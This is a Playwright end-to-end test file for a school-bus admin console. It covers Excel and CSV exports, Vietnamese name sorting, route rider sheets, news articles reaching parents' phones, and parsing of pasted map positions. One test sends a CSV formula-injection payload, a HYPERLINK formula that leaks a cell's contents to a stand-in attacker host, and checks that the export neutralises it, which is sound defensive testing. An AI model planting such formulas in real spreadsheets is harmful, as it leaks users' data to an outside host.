// The school console's files: the office's lists come out as CSV files that Excel opens with
// their Vietnamese letters and whose cells never run, and as Excel workbooks; the pupils list
// reads in Vietnamese order; an article written in the editor with its picture reaches the
// parent's phone with the picture inside it.
import fs from 'node:fs';
import { devices, type Page } from '@playwright/test';
import ExcelJS from 'exceljs';
import {
  apiLogin,
  DEMO_PASSWORD,
  expect,
  phone,
  signIn as signInOnPhone,
  test,
  visiblePage,
  serviceURL,
} from './support';

test.use({ ...devices['Desktop Chrome'], viewport: { width: 1280, height: 800 } });
// These steps read the console in English (the staff member's choice; Vietnamese is the default).
test.beforeEach(async ({ page }) => {
  // Init scripts run before the page's own scripts on every load, so the console starts in English
  // straight away. The guard writes only when nothing is stored, so a language chosen during a
  // test survives a reload. The value is stored as JSON, quotes included.
  await page.addInitScript(() => {
    if (!localStorage.getItem('RaStore.locale')) localStorage.setItem('RaStore.locale', JSON.stringify('en'));
  });
});

/**
 * Needs the English labels set in beforeEach. It returns only once the trips table is visible, so
 * a caller's next goto cannot overtake the login request.
 */
async function signIn(page: Page) {
  await page.goto('/admin/');
  await page.getByRole('textbox', { name: 'E-mail' }).fill('admin@demo.ferrolin.vn');
  await page.getByRole('textbox', { name: 'Password' }).fill(DEMO_PASSWORD);
  await page.getByRole('button', { name: 'Sign in' }).click();
  await expect(page.getByRole('table', { name: "Today's trips" })).toBeVisible();
}

/**
 * The wait for the download starts before the click; started afterwards, it could miss a file that
 * arrives quickly. The button name matches as a substring, ignoring case. The bytes are read at
 * once, since Playwright deletes downloads when their context closes.
 */
async function download(page: Page, button: string): Promise<Buffer> {
  const [file] = await Promise.all([page.waitForEvent('download'), page.getByRole('button', { name: button }).click()]);
  return fs.readFileSync((await file.path())!);
}

test('exports open in Excel with their letters and run no formula a parent typed', async ({ page, request }) => {
  // Holds double quotes, a comma and Vietnamese letters, so one title tests the CSV quoting, the
  // encoding and the formula handling together.
  const formula = '=HYPERLINK("http://evil.example/x?"&A2,"Bấm vào đây")';
  const parent = await apiLogin(request, 'parent1@demo.ferrolin.vn');
  const headers = { Authorization: `Bearer ${parent}` };
  const [school] = await (await request.get('/api/contact-message', { headers })).json();
  const sent = await request.post('/api/contact-message', {
    headers,
    data: { school_id: school.id, title: formula, message: 'Xin chào cô' },
  });
  expect(sent.status()).toBe(200);

  await signIn(page);
  await page.goto('/admin/#/messages');
  await expect(page.getByRole('cell', { name: formula })).toBeVisible();

  const csv = await download(page, 'CSV');
  // The UTF-8 byte order mark, by which Excel recognises the encoding; without it the Vietnamese
  // letters may be read in a local code page. It is cut off before the text is decoded.
  expect([...csv.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  const text = csv.subarray(3).toString('utf8');
  // The leading apostrophe makes the cell start as text instead of with an equals sign, and each
  // quote inside the cell is doubled, as CSV requires.
  expect(text).toContain(`"'=HYPERLINK(""http://evil.example/x?""&A2,""Bấm vào đây"")"`);
  // With the m flag, ^ matches at the start of each line, so this covers a bare formula in the
  // first column as well as after a comma.
  expect(text).not.toMatch(/(^|,)=HYPERLINK/m);
  expect(text).toContain('"Nguyễn Văn An"');

  const workbook = new ExcelJS.Workbook();
  await workbook.xlsx.load((await download(page, 'Excel')) as unknown as ArrayBuffer);
  const sheet = workbook.worksheets[0];
  // ExcelJS numbers cells from 1 and leaves index 0 of values empty, hence the slice.
  const header = (sheet.getRow(1).values as unknown[]).slice(1);
  expect(header).toEqual(['Received', 'Parent', 'E-mail', 'Title', 'Message', 'Answer', 'Answered']);
  const titles: ExcelJS.Cell[] = [];
  // Column 4 is Title in the header checked above; row 1 is that header and is skipped.
  sheet.getColumn(4).eachCell((cell, row) => row > 1 && titles.push(cell));
  const cell = titles.find((c) => String(c.value).startsWith('=HYPERLINK'))!;
  expect(cell.value).toBe(formula);
  // A workbook stores a type with each cell, so the title stays exactly as typed, without the
  // apostrophe the CSV needs: a String cell is not evaluated.
  expect(cell.type).toBe(ExcelJS.ValueType.String);

  // Bills come out too, their amounts as numbers in dong.
  await page.goto('/admin/#/bills');
  await expect(page.getByRole('button', { name: 'Excel' })).toBeVisible();
  const bills = new ExcelJS.Workbook();
  await bills.xlsx.load((await download(page, 'Excel')) as unknown as ArrayBuffer);
  expect((bills.worksheets[0].getRow(1).values as unknown[]).slice(1)).toEqual([
    'Pupil',
    'Description',
    'Amount (₫)',
    'Paid on',
    'Billed on',
  ]);
});

test('the pupils list reads in Vietnamese order, and a route gives its riders for the bus', async ({ page }) => {
  await signIn(page);
  await page.goto('/admin/#/pupils?sort=full_name&order=ASC&perPage=50');
  const names = page.locator('td.column-full_name');
  await expect(names.first()).toBeVisible();
  // allTextContents does not wait for rows, which is why the first name is awaited above.
  const shown = await names.allTextContents();
  // An empty or one-name list would pass the order check whatever the sorting did.
  expect(shown.length).toBeGreaterThan(3);
  // Sorts a copy, because sort works in place and would otherwise compare the list with itself.
  // The Vietnamese collator puts Đ between D and E, where plain code-unit order would put it after
  // Z.
  expect(shown).toEqual([...shown].sort(new Intl.Collator('vi').compare));

  await page.goto('/admin/#/routes');
  await page.locator('td.column-name').first().click();
  await expect(page).toHaveURL(/#\/routes\/\d+$/);
  // The route's stops on its map, numbered in the order the bus serves them.
  await expect(page.getByTestId('route-map')).toHaveAttribute('aria-label', /^Map of the route: 1\. .+, 2\. .+/);
  const riders = new ExcelJS.Workbook();
  await riders.xlsx.load((await download(page, 'Riders (Excel)')) as unknown as ArrayBuffer);
  const sheet = riders.worksheets[0];
  expect((sheet.getRow(1).values as unknown[]).slice(1, 4)).toEqual(['Pupil', 'Pupil number', 'Gets on at']);
  expect(sheet.rowCount).toBeGreaterThan(1);
});

// A 1 × 1 PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);

test('an article written in the editor shows its picture inside it on the parent’s phone', async ({
  page,
  browser,
  request,
}) => {
  await signIn(page);
  await page.goto('/admin/#/news/create');
  await page.getByLabel('Title').fill('Tuyến xe mới từ tháng Một');
  const editor = page.locator('.ProseMirror');
  // The keyboard calls below go to whichever element has focus, so the editor must be clicked
  // first.
  await editor.click();
  await page.keyboard.type('Kính gửi phụ huynh,');
  await page.keyboard.press('Enter');
  await page.keyboard.type('Thứ Bảy xe chạy ');
  // Switches bold on for what is typed next, so only "sớm 30 phút" should end up in the strong
  // element checked on the phone.
  await page.keyboard.press('Control+B');
  await page.keyboard.type('sớm 30 phút');
  await page.locator('input[type=file]').setInputFiles({ name: 'the-thao.png', mimeType: 'image/png', buffer: PNG });
  await page.getByRole('button', { name: 'Save' }).click();
  // The row in the list shows the article was saved before the parent looks for it.
  await expect(page.getByRole('cell', { name: 'Tuyến xe mới từ tháng Một', exact: true })).toBeVisible();

  const parent = await (await phone(browser, serviceURL())).newPage();
  await signInOnPhone(parent, 'parent1@demo.ferrolin.vn');
  await visiblePage(parent, 'parent-trip').getByRole('button', { name: 'Menu' }).click();
  await parent.locator('ion-menu').getByRole('button', { name: 'News' }).click();
  // A string given to hasText matches regardless of case.
  await visiblePage(parent, 'news').locator('.news-cell').filter({ hasText: 'TUYẾN XE MỚI TỪ THÁNG MỘT' }).click();
  const frame = visiblePage(parent, 'news-detail').frameLocator('iframe');
  await expect(frame.locator('p').filter({ hasText: 'Kính gửi phụ huynh,' })).toBeVisible();
  await expect(frame.locator('strong')).toHaveText('sớm 30 phút');
  const picture = frame.locator('img').first();
  await expect(picture).toHaveAttribute('src', /\/uploads\/[A-Za-z0-9_-]{22}\.jpg$/);
  // A broken image also counts as complete, but with a naturalWidth of 0. While loading the
  // expression gives false, so the poll keeps trying until the picture has really been decoded.
  await expect
    .poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth))
    .toBeGreaterThan(0);
  await parent.context().close();

  // The demo school's news stay as the other tests read them.
  const { token } = await (
    await request.post('/api/admin/login', { data: { email: 'admin@demo.ferrolin.vn', password: DEMO_PASSWORD } })
  ).json();
  const headers = { Authorization: `Bearer ${token}` };
  const [article] = await (
    await request.get(`/api/admin/news?filter=${encodeURIComponent('{"q":"Tuyến xe mới từ tháng Một"}')}`, { headers })
  ).json();
  expect((await request.delete(`/api/admin/news/${article.id}`, { headers })).status()).toBe(200);
});

test('a stop is placed by a position pasted from a maps app, among the school’s other stops', async ({ page }) => {
  await signIn(page);
  await page.goto('/admin/#/stops/create');
  await page.getByLabel('Name').fill('Ngõ 12 Trần Duy Hưng');
  const map = page.getByTestId('location-map');
  // The school's other stops are on the map from the start.
  await expect.poll(() => map.locator('path.leaflet-interactive').count()).toBeGreaterThan(3);
  const position = page.getByLabel(/^Position \(type or paste/);
  await position.fill('somewhere near the lake');
  await expect(page.getByText('Not a position: write the latitude and longitude, as 21.0285, 105.8542.')).toBeVisible();
  // A decimal comma, a map link and degrees with minutes and seconds. In the last, 21 + 0/60 +
  // 44.3/3600 = 21.012306 and 105 + 48/60 + 0.4/3600 = 105.800111, to six places.
  for (const [pasted, shown] of [
    ['21,0285; 105,8542', 'Position 21.0285, 105.8542'],
    ['https://www.google.com/maps/@21.0123,105.8001,17z', 'Position 21.0123, 105.8001'],
    [`21°00'44.3"N 105°48'00.4"E`, 'Position 21.012306, 105.800111'],
  ]) {
    // fill replaces the earlier text, and each case expects a different position, so a result left
    // from the case before cannot pass. The last one is what gets saved.
    await position.fill(pasted);
    await expect(page.getByText(shown)).toBeVisible();
  }
  await page.getByRole('button', { name: 'Save' }).click();
  await expect(page.getByRole('cell', { name: 'Ngõ 12 Trần Duy Hưng' })).toBeVisible();
});
